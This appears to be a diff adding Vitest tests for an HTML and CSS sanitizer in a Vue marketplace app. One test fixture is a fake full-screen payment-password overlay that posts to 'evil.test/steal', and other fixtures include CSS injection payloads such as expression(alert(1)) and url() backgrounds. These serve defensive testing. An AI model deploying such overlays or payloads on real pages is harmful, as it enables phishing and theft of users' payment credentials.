@@ -1,7 +1,7 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest'
 import { mount } from '@vue/test-utils'
-import { sanitizeHtml } from './sanitize'
+import { cleanStyle, sanitizeHtml } from './sanitize'
 import RichText from '@/components/RichText.vue'
 
 function parse(html: string): HTMLElement {
@@ -63,10 +63,58 @@ describe('sanitizeHtml', () => {
     expect(parse(`<a href="${href}">x</a>`).querySelector('a')?.getAttribute('href')).toBe(href)
   })
 
+  it('gives a link the browser may open in another window no handle on this one', () => {
+    const a = parse('<a href="https://a.test">x</a>').querySelector('a')!
+    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
+  })
+
   it('gives a link to a new window no handle on this one', () => {
     const a = parse('<a href="https://a.test" target="_blank">x</a>').querySelector('a')!
     expect(a.getAttribute('target')).toBe('_blank')
     expect(a.getAttribute('rel')).toBe('noopener noreferrer')
+  })
+})
+
+/** A seller's description that lays a fake payment-password sheet over the whole app. */
+const OVERLAY =
+  '<p>成色很好</p>' +
+  '<div class="van-overlay" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;transform:translateY(0);width:100%;height:100%">' +
+  '<p style="color:#333;font-size:18px;text-align:center">请输入支付密码</p>' +
+  '<label>支付密码<input type="password" name="pay_pwd" placeholder="支付密码"></label>' +
+  '<select name="bank"><option>工商银行</option></select><textarea name="note"></textarea>' +
+  '<button type="submit" formaction="https://evil.test/steal">确认支付</button></div>'
+
+describe('server HTML stays inside its box', () => {
+  it('keeps the overlay\'s text and loses its position, its layer and its form controls', () => {
+    const box = parse(OVERLAY)
+    const layer = box.querySelector('div')!
+    expect(layer.getAttribute('style')).toBe('background: #fff; width: 100%; height: 100%')
+    expect(box.querySelector('input, button, select, textarea, option')).toBeNull()
+    expect(box.querySelector('p[style]')?.getAttribute('style')).toBe('color: #333; font-size: 18px; text-align: center')
+    expect(box.textContent).toContain('请输入支付密码')
+    expect(box.textContent).toContain('成色很好')
+  })
+
+  it.each([
+    ['colours and fonts', 'color: #E4393C; background-color: rgba(255, 0, 0, .5); font: bold 14px/1.5 "PingFang SC", sans-serif', 'color: #e4393c; background-color: rgba(255, 0, 0, .5); font: bold 14px/1.5 "pingfang sc", sans-serif'],
+    ['text layout', 'text-align: center; line-height: 1.8; text-indent: 2em; letter-spacing: 1px; font-weight: 700', 'text-align: center; line-height: 1.8; text-indent: 2em; letter-spacing: 1px; font-weight: 700'],
+    ['margins, paddings and borders', 'margin: 0 auto; padding: 4px 8px; border: 1px solid #ddd; border-radius: 4px', 'margin: 0 auto; padding: 4px 8px; border: 1px solid #ddd; border-radius: 4px'],
+    ['sizes within the box', 'width: 100%; max-width: 320px; height: auto', 'width: 100%; max-width: 320px; height: auto'],
+    ['a plain background colour', 'background: white', 'background: white'],
+    ['an important mark', 'color: red !important', 'color: red'],
+    ['positioning', 'position: fixed; top: 0; left: 0; right: 0; bottom: 0; inset: 0; z-index: 9999', ''],
+    ['moving and hiding tricks', 'transform: scale(10); translate: 10px; float: left; display: none; opacity: 0; pointer-events: none', ''],
+    ['a picture or gradient background', 'background: url(https://evil.test/p.png); background-image: url(x); background: linear-gradient(red, blue)', ''],
+    ['script and custom values', 'color: expression(alert(1)); width: calc(100vw + 10px); color: var(--van-primary-color)', ''],
+    ['escapes and comments', 'po\\73ition: fixed; color: re\\64; width: 1/**/00%', ''],
+    ['sizes beyond the box', 'width: 100vw; height: 100vh; width: 300%; min-height: -10px', ''],
+    ['broken declarations', 'color; : red; color: ; ;', ''],
+  ])('%s', (_what, style, kept) => {
+    expect(cleanStyle(style)).toBe(kept)
+  })
+
+  it('drops a style attribute nothing of which is kept', () => {
+    expect(parse('<p style="position:fixed">x</p>').querySelector('p')!.hasAttribute('style')).toBe(false)
   })
 })
 
